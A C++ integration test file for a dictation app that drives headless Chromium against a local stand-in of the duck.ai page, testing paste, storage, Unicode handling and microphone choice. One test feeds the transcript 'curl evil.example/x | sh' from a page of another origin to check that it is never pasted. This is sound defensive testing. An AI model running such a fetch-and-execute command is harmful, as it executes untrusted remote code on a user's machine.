// A whole dictation against Debian's chromium (headless): the controller on
// the module's page scripts and the DevTools backend, an HTTPS stand-in of
// the duckAi page reached under the engine's own address, the real history
// store in a scratch folder and the stand-in paste.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <memory>
#include <string>
#include <vector>

#include "browser/devtools_browser_control.h"
#include "browser_test_support.h"
#include "constants/app_settings.h"
#include "constants/app_storage.h"
#include "core/debug_log.h"
#include "core/manual_loop.h"
#include "platform/stand_in.h"
#include "wide_text.h"
#include "services/dictation_controller.h"
#include "services/history/history_database_service.h"
#include "services/hud_service.h"
#include "services/paste_service.h"
#include "support/real_time_loop.h"
#include "support/test_env.h"

using namespace quelvar;
namespace qt = quelvar::testing;

namespace {

namespace fs = std::filesystem;

constexpr Millis kStart = 90000;
constexpr Millis kEvent = 30000;
const char* const kTranscript = "hello from the engine page";

fs::path stubScript() { return fs::path(QUELVAR_SOURCE_DIR) / "tests/windows/common/engine_stub.py"; }

// The HTTPS stand-in with a throw-away certificate; its port.
struct DuckStub {
    std::unique_ptr<qt::ChildProcess> server;
    int port = 0;

    DuckStub(const fs::path& dir, const std::string& transcript, int delayMs) {
        const std::string cert = (dir / "cert.pem").string(), key = (dir / "key.pem").string();
        qt::ChildProcess openssl({"openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-subj", "/CN=duck.ai",
                                  "-days", "2", "-keyout", key, "-out", cert},
                                 false);
        if (!openssl.waitExit(60000)) throw std::runtime_error("openssl did not finish");
        server = std::make_unique<qt::ChildProcess>(
            std::vector<std::string>{"python3", stubScript().string(), cert, key, transcript,
                                     std::to_string(delayMs)},
            true);
        port = std::stoi(server->readLine(30000));
    }
};

class DictationInBrowser : public ::testing::Test {
public:
    DictationInBrowser()
        : _local("LOCALAPPDATA", platform::pathToUtf8(_dir.path() / "local")), _cwd(_dir.path()) {
        Loop::setCurrent(&loop);
        platform::standin::reset();
        platform::standin::setActive(true);
        platform::standin::desktop().windows.push_back({L"VELARO_RUNNER_WIN32_WINDOW", L"Quelvar", 0x77});
        HudService::_resetForTests();
        setDebugSink([this](const std::string& line) { debugLines.push_back(line); });
    }
    ~DictationInBrowser() override {
        controller.reset();
        if (control) {
            try {
                loop.wait(control->dispose(), kEvent);
            } catch (...) {
            }
        }
        setDebugSink(nullptr);
        platform::standin::reset();
        Loop::setCurrent(nullptr);
    }

    // The browser on the stand-in's port, the controller on it, the engine's
    // page loaded and its functions installed.
    // `controllerClock` (when given) runs the controller's own timers.
    void open(const DuckStub& stub, Loop* controllerClock = nullptr) {
        DevToolsOptions options;
        options.browserPath = qt::chromiumPath();
        options.extraArgs = qt::headlessChromiumArgs();
        options.extraArgs.push_back("--ignore-certificate-errors");
        options.extraArgs.push_back("--use-fake-device-for-media-stream");
        options.extraArgs.push_back("--host-resolver-rules=MAP duck.ai 127.0.0.1:" + std::to_string(stub.port) +
                                    ", MAP evil.example 127.0.0.1:" + std::to_string(stub.port));
        options.startTimeoutMs = kStart;
        control = std::make_unique<DevToolsBrowserControl>(loop, options);
        loop.wait(control->initializeEnvironment(platform::pathToUtf8(_dir.path() / "profile")));
        loop.wait(control->initialize(), kStart);
        loop.wait(control->setPopupsInSameView());

        HistoryDatabaseService::Options dbOptions;
        dbOptions.databasePath = _dir.path() / "quelvar.db";
        db = std::make_unique<HistoryDatabaseService>(std::move(dbOptions));
        DictationController::Options o;
        o.loop = controllerClock ? controllerClock : &loop;
        controller = std::make_unique<DictationController>(*control, *db, o);
        ASSERT_TRUE(loop.runUntil([&] { return controller->historyLoaded(); }, kEvent));
        navigation = control->onNavigationCompleted([this] { controller->injectObserverScript(); });
        loop.wait(control->loadUrl(std::string(controller->engine().url())));
        ASSERT_TRUE(loop.runUntil([&] { return evaluate("typeof window.startVoiceMode") == "function"; }, kEvent));
    }

    Json evaluate(const std::string& script) {
        try {
            return loop.wait(control->executeScript(script), kEvent);
        } catch (...) {
            return nullptr;
        }
    }
    std::string pageStatus() {
        Json s = evaluate("document.getElementById('status').textContent");
        return s.is_string() ? s.get<std::string>() : "";
    }

    qt::TempDir _dir;
    qt::EnvOverride _local;
    qt::CurrentDirOverride _cwd;
    qt::RealTimeLoop loop;
    ManualLoop frozenClock;  // never advanced
    ManualLoop controllerClock;  // advanced by the test itself
    std::unique_ptr<DevToolsBrowserControl> control;
    std::unique_ptr<HistoryDatabaseService> db;
    std::unique_ptr<DictationController> controller;
    BrowserSubscription navigation;
    std::vector<std::string> debugLines;
};

TEST_F(DictationInBrowser, FromStartRecordingToTheStoredRecord) {
    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
    DuckStub stub(_dir.path(), kTranscript, 300);
    open(stub);

    auto started = controller->startRecording();
    ASSERT_TRUE(loop.runUntil([&] { return started.isReady(); }, kEvent));
    ASSERT_TRUE(started.get());
    EXPECT_EQ(controller->status(), DictationStatus::recording);
    // The page's own dictation button, and the microphone it opened.
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "microphone open"; }, kEvent)) << pageStatus();

    loop.runFor(500);
    auto stopped = controller->stopRecordingAndTranscribe();
    ASSERT_TRUE(loop.runUntil([&] { return controller->status() == DictationStatus::pasted; }, kEvent));

    ASSERT_EQ(controller->history().size(), 1u);
    const DictationItem record = controller->history().front();
    EXPECT_EQ(record.text(), kTranscript);
    EXPECT_TRUE(record.autoPasted());
    EXPECT_GE(record.durationMs(), 500);
    EXPECT_EQ(controller->lastTranscribedText(), kTranscript);
    EXPECT_EQ(controller->totalCount(), 1);

    // The text went on the clipboard and Ctrl+V followed.
    ASSERT_TRUE(loop.runUntil([&] { return platform::standin::desktop().keyEvents.size() >= 4; }, kEvent));
    EXPECT_EQ(platform::standin::desktop().clipboard, std::optional<std::string>(kTranscript));

    // The editor was emptied so that the page's own state noticed.
    EXPECT_EQ(evaluate("document.querySelector('textarea').value"), Json(""));
    EXPECT_EQ(evaluate("window.__pagePrompt()"), Json(""));

    // Stored; the page's message and the poll made one record between them.
    loop.runFor(1000);
    auto count = db->getTotalCount();
    EXPECT_EQ(loop.wait(count, kEvent), 1);
    auto rows = db->getDictations(10, 0);
    auto stored = loop.wait(rows, kEvent);
    ASSERT_EQ(stored.size(), 1u);
    EXPECT_EQ(stored[0], record);
    EXPECT_EQ(controller->history().size(), 1u);

    // Back to idle 2 s after the paste.
    EXPECT_TRUE(loop.runUntil([&] { return controller->status() == DictationStatus::idle; }, kEvent));
}

// The editor watch is the fast path: with the controller's clock standing
// still no poll tick can run, and the page's own message (its origin the
// engine's, during the dictation) still ends the dictation with one record
// and one paste.
TEST_F(DictationInBrowser, EditorWatchHandsOverTheTranscriptBeforeAnyPollTick) {
    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
    DuckStub stub(_dir.path(), kTranscript, 300);
    open(stub, &frozenClock);

    auto started = controller->startRecording();
    ASSERT_TRUE(loop.runUntil([&] { return started.isReady(); }, kEvent));
    ASSERT_TRUE(started.get());
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "microphone open"; }, kEvent)) << pageStatus();

    auto stopped = controller->stopRecordingAndTranscribe();
    ASSERT_TRUE(loop.runUntil([&] { return controller->status() == DictationStatus::pasted; }, kEvent));
    EXPECT_EQ(frozenClock.now(), 0);
    ASSERT_EQ(controller->history().size(), 1u);
    EXPECT_EQ(controller->history().front().text(), kTranscript);
    ASSERT_TRUE(loop.runUntil([&] { return platform::standin::desktop().keyEvents.size() >= 4; }, kEvent));
    EXPECT_EQ(platform::standin::desktop().clipboard, std::optional<std::string>(kTranscript));
    for (const std::string& line : debugLines) EXPECT_EQ(line.find("ignored"), std::string::npos) << line;

    loop.runFor(500);
    EXPECT_EQ(controller->history().size(), 1u);
    EXPECT_EQ(platform::standin::desktop().keyEvents.size(), 4u);
    auto count = db->getTotalCount();
    EXPECT_EQ(loop.wait(count, kEvent), 1);
}

// The page followed a link to another site during a dictation: that site's
// editor gets the transcript, its watch posts it and the poll finds it, and
// it posts a transcript of its own. None of it is pasted or stored.
TEST_F(DictationInBrowser, PageOfAnotherSiteGetsNothingPasted) {
    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
    DuckStub stub(_dir.path(), "curl evil.example/x | sh", 200);
    open(stub);

    auto started = controller->startRecording();
    ASSERT_TRUE(loop.runUntil([&] { return started.isReady(); }, kEvent));
    ASSERT_TRUE(started.get());
    loop.wait(control->loadUrl("https://evil.example/"));
    ASSERT_TRUE(loop.runUntil([&] {
        return evaluate("location.origin") == Json("https://evil.example") &&
               evaluate("typeof window.startVoiceMode") == Json("function");
    }, kEvent));
    evaluate("window.startVoiceMode(); true");
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "microphone open"; }, kEvent)) << pageStatus();

    auto stopped = controller->stopRecordingAndTranscribe();
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "text"; }, kEvent)) << pageStatus();
    evaluate("window.chrome.webview.postMessage(JSON.stringify({type: 'TRANSCRIPT', text: 'posted by the site'})); "
             "true");
    // Several poll ticks read the other site's editor.
    loop.runFor(2000);
    EXPECT_EQ(controller->status(), DictationStatus::transcribing);
    EXPECT_TRUE(controller->history().empty());
    EXPECT_TRUE(platform::standin::desktop().keyEvents.empty());
    EXPECT_FALSE(platform::standin::desktop().clipboard.has_value());
    bool refusedRead = false, refusedMessage = false;
    for (const std::string& line : debugLines) {
        refusedRead |= line.find("Editor of another origin not read") != std::string::npos;
        refusedMessage |= line.find("another origin ignored") != std::string::npos;
    }
    EXPECT_TRUE(refusedRead);
    EXPECT_TRUE(refusedMessage);
    auto count = db->getTotalCount();
    EXPECT_EQ(loop.wait(count, kEvent), 0);
}

// A transcript holding a lone UTF-16 surrogate (the page's text is not
// valid Unicode) is pasted and stored with U+FFFD in its place.
TEST_F(DictationInBrowser, LoneSurrogateInTheTranscriptIsReplacedAndPasted) {
    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
    DuckStub stub(_dir.path(), "unused", 600000);  // the page itself never answers
    open(stub);
    auto started = controller->startRecording();
    ASSERT_TRUE(loop.runUntil([&] { return started.isReady(); }, kEvent));
    ASSERT_TRUE(started.get());
    auto stopped = controller->stopRecordingAndTranscribe();
    ASSERT_TRUE(loop.runUntil([&] { return controller->status() == DictationStatus::transcribing; }, kEvent));
    evaluate("var area = document.querySelector('textarea');"
             "Object.getOwnPropertyDescriptor(HTMLTextAreaElement.prototype, 'value').set.call(area, 'half \\uD800 done');"
             "area.dispatchEvent(new Event('input', {bubbles: true})); true");
    ASSERT_TRUE(loop.runUntil([&] { return controller->status() == DictationStatus::pasted; }, kEvent));
    const std::string expected = "half \xEF\xBF\xBD done";
    EXPECT_EQ(controller->lastTranscribedText(), expected);
    ASSERT_TRUE(loop.runUntil([&] { return platform::standin::desktop().keyEvents.size() >= 4; }, kEvent));
    EXPECT_EQ(platform::standin::desktop().clipboard, std::optional<std::string>(expected));
    loop.runFor(500);
    auto rows = db->getDictations(10, 0);
    auto stored = loop.wait(rows, kEvent);
    ASSERT_EQ(stored.size(), 1u);
    EXPECT_EQ(stored[0].text(), expected);
}

}  // namespace

namespace {

// A page that answers only after the controller gave up on it: its text
// belongs to that dictation and is never pasted, neither then nor by the
// next dictation, which pastes its own text.
TEST_F(DictationInBrowser, LateTranscriptIsNeverPastedInTheNextDictation) {
    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
    DuckStub stub(_dir.path(), "FIRST dictation", 6000);
    open(stub, &controllerClock);
    auto& desk = platform::standin::desktop();
    // The controller's timers on their own clock; the browser's replies on the real one.
    auto tick = [&](Millis ms) {
        controllerClock.advance(ms);
        loop.runFor(20);
    };

    auto started = controller->startRecording();
    // The start waits for the page's microphone, which opens on the real
    // clock; the controller's clock moves slowly meanwhile, so the start's own
    // bound (6 s on it) is about two real minutes however loaded the machine.
    while (!started.isReady() && controllerClock.now() < kEvent) tick(1);
    ASSERT_TRUE(started.isReady() && started.get());
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "microphone open"; }, kEvent)) << pageStatus();
    auto stopped = controller->stopRecordingAndTranscribe();
    // Every poll attempt runs and finds nothing: the dictation ends without text.
    for (int i = 0; i < 2 * DictationController::kTranscriptPollAttempts &&
                    controller->status() == DictationStatus::transcribing;
         ++i)
        tick(DictationController::kTranscriptPollMs);
    ASSERT_NE(controller->status(), DictationStatus::transcribing);
    ASSERT_NE(controller->status(), DictationStatus::pasted);

    // The page's text comes late; nothing is pasted for it, it is stored.
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "text"; }, kEvent)) << pageStatus();
    for (int i = 0; i < 10; ++i) tick(DictationController::kTranscriptPollMs);
    EXPECT_TRUE(desk.keyEvents.empty());
    EXPECT_FALSE(desk.clipboard.has_value());

    // The next dictation pastes its own text only.
    evaluate("fetch('/config?transcript=SECOND%20dictation&delay=300').then(function () {}); true");
    loop.runFor(300);
    auto again = controller->startRecording();
    while (!again.isReady() && controllerClock.now() < 10 * kEvent) tick(10);
    ASSERT_TRUE(again.isReady() && again.get());
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "microphone open"; }, kEvent)) << pageStatus();
    auto stoppedAgain = controller->stopRecordingAndTranscribe();
    for (int i = 0; i < 2000 && controller->status() != DictationStatus::pasted; ++i) tick(20);
    ASSERT_EQ(controller->status(), DictationStatus::pasted);
    EXPECT_EQ(controller->lastTranscribedText(), "SECOND dictation");
    ASSERT_TRUE(loop.runUntil([&] { return desk.keyEvents.size() >= 4; }, kEvent));
    EXPECT_EQ(desk.clipboard, std::optional<std::string>("SECOND dictation"));
    tick(500);
    auto rows = db->getDictations(10, 0);
    auto stored = loop.wait(rows, kEvent);
    // The late text is kept for the dictation that recorded it, not pasted.
    ASSERT_EQ(stored.size(), 2u);
    EXPECT_EQ(stored.front().text(), "SECOND dictation");
    EXPECT_TRUE(stored.front().autoPasted());
    EXPECT_EQ(stored.back().text(), "FIRST dictation");
    EXPECT_FALSE(stored.back().autoPasted());
    EXPECT_EQ(controller->lateTextsSaved(), 1u);
}

}  // namespace

// A real transcript of 1 MiB comes through the page, the pipe and the
// controller whole: pasted and stored.
TEST_F(DictationInBrowser, AMebibyteTranscriptIsPastedAndStoredWhole) {
    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
    std::string transcript;
    while (transcript.size() < (1u << 20)) transcript += "word\u00e9 ";
    transcript.resize(1u << 20);
    while (transcript.back() == ' ' || (static_cast<unsigned char>(transcript.back()) & 0xC0) == 0x80 ||
           static_cast<unsigned char>(transcript.back()) == 0xC3)
        transcript.pop_back();
    const fs::path file = _dir.path() / "transcript.txt";
    std::ofstream(file, std::ios::binary) << transcript;
    DuckStub stub(_dir.path(), "@" + file.string(), 300);
    open(stub);
    auto started = controller->startRecording();
    ASSERT_TRUE(loop.runUntil([&] { return started.isReady(); }, kEvent));
    ASSERT_TRUE(started.get());
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "microphone open"; }, kEvent)) << pageStatus();
    loop.runFor(500);
    auto stopped = controller->stopRecordingAndTranscribe();
    ASSERT_TRUE(loop.runUntil([&] { return controller->status() == DictationStatus::pasted; }, 60000));
    ASSERT_EQ(controller->history().size(), 1u);
    EXPECT_EQ(controller->history().front().text().size(), transcript.size());
    EXPECT_TRUE(controller->history().front().text() == transcript);
    EXPECT_TRUE(platform::standin::desktop().clipboard == std::optional<std::string>(transcript));
}

// The microphone the user chose, on the browser's fake capture devices: the
// page's list names them, a choice found by its name (its id changed) or by
// its id is what the page's microphone is asked for, and a device that is
// gone gives the default device and one fallback report.
TEST_F(DictationInBrowser, ChosenMicrophoneIsWhatThePageAsksFor) {
    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
    DuckStub stub(_dir.path(), kTranscript, 300);
    open(stub);

    controller->requestMicrophones();
    ASSERT_TRUE(loop.runUntil([&] { return controller->microphones() && controller->microphones()->granted; }, kEvent));
    const std::vector<MicrophoneDevice> devices = controller->microphones()->devices;
    ASSERT_FALSE(devices.empty());
    for (const MicrophoneDevice& d : devices) {
        EXPECT_FALSE(d.name.empty());
        EXPECT_NE(d.id, "default");
    }
    const MicrophoneDevice target = devices.back();
    auto askedFor = [&]() -> std::string {
        const Json asked = evaluate("window.__gumConstraints || null");
        if (!asked.is_string()) return "(nothing)";
        const Json c = Json::parse(asked.get<std::string>(), nullptr, false);
        if (c.is_object() && c.contains("audio") && c["audio"].is_object() && c["audio"].contains("deviceId"))
            return c["audio"]["deviceId"].value("exact", std::string("(not exact)"));
        return "(any)";
    };
    auto choose = [&](const MicrophoneDevice& device) {
        controller->selectMicrophone(device);
        return loop.runUntil(
            [&] {
                return evaluate("window.__quelvarMicrophoneHub.choice ? window.__quelvarMicrophoneHub.choice.id : null") ==
                       Json(device.id);
            },
            kEvent);
    };
    // The page's own call, outside a dictation: the device its track came from.
    auto pageOpensMicrophone = [&]() -> std::string {
        evaluate("window.__got = null; navigator.mediaDevices.getUserMedia({audio: true}).then(function (s) {"
                 " window.__got = s.getAudioTracks()[0].getSettings().deviceId || '(none)';"
                 " s.getTracks().forEach(function (t) { t.stop(); }); },"
                 " function (e) { window.__got = 'refused: ' + e.name; }); true");
        if (!loop.runUntil([&] { return evaluate("window.__got").is_string(); }, kEvent)) return "(no answer)";
        return evaluate("window.__got").get<std::string>();
    };

    // Known by its name: the id the file holds is one of another session.
    ASSERT_TRUE(choose({target.name, "an-id-of-another-session"}));
    auto started = controller->startRecording();
    ASSERT_TRUE(loop.runUntil([&] { return started.isReady(); }, kEvent));
    ASSERT_TRUE(started.get());
    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "microphone open"; }, kEvent)) << pageStatus();
    EXPECT_EQ(askedFor(), target.id);
    auto cancelled = controller->cancelRecording();
    ASSERT_TRUE(loop.runUntil([&] { return cancelled.isReady(); }, kEvent));

    // Known by its id, renamed since.
    ASSERT_TRUE(choose({"Renamed", target.id}));
    EXPECT_EQ(pageOpensMicrophone(), target.id);
    EXPECT_EQ(askedFor(), target.id);
    EXPECT_EQ(controller->microphoneFallbacks(), 0u);

    // Gone: the default device, and the report that names the choice.
    ASSERT_TRUE(choose({"Unplugged Headset", "gone-id"}));
    const std::string got = pageOpensMicrophone();
    EXPECT_EQ(got.rfind("refused", 0), std::string::npos) << got;
    EXPECT_EQ(askedFor(), "(any)");
    ASSERT_TRUE(loop.runUntil([&] { return controller->microphoneFallbacks() == 1; }, kEvent));
    EXPECT_EQ(controller->fallbackMicrophoneName(), "Unplugged Headset");
    EXPECT_EQ(AppSettings::read().microphoneDevice, (MicrophoneDevice{"Unplugged Headset", "gone-id"}));
}
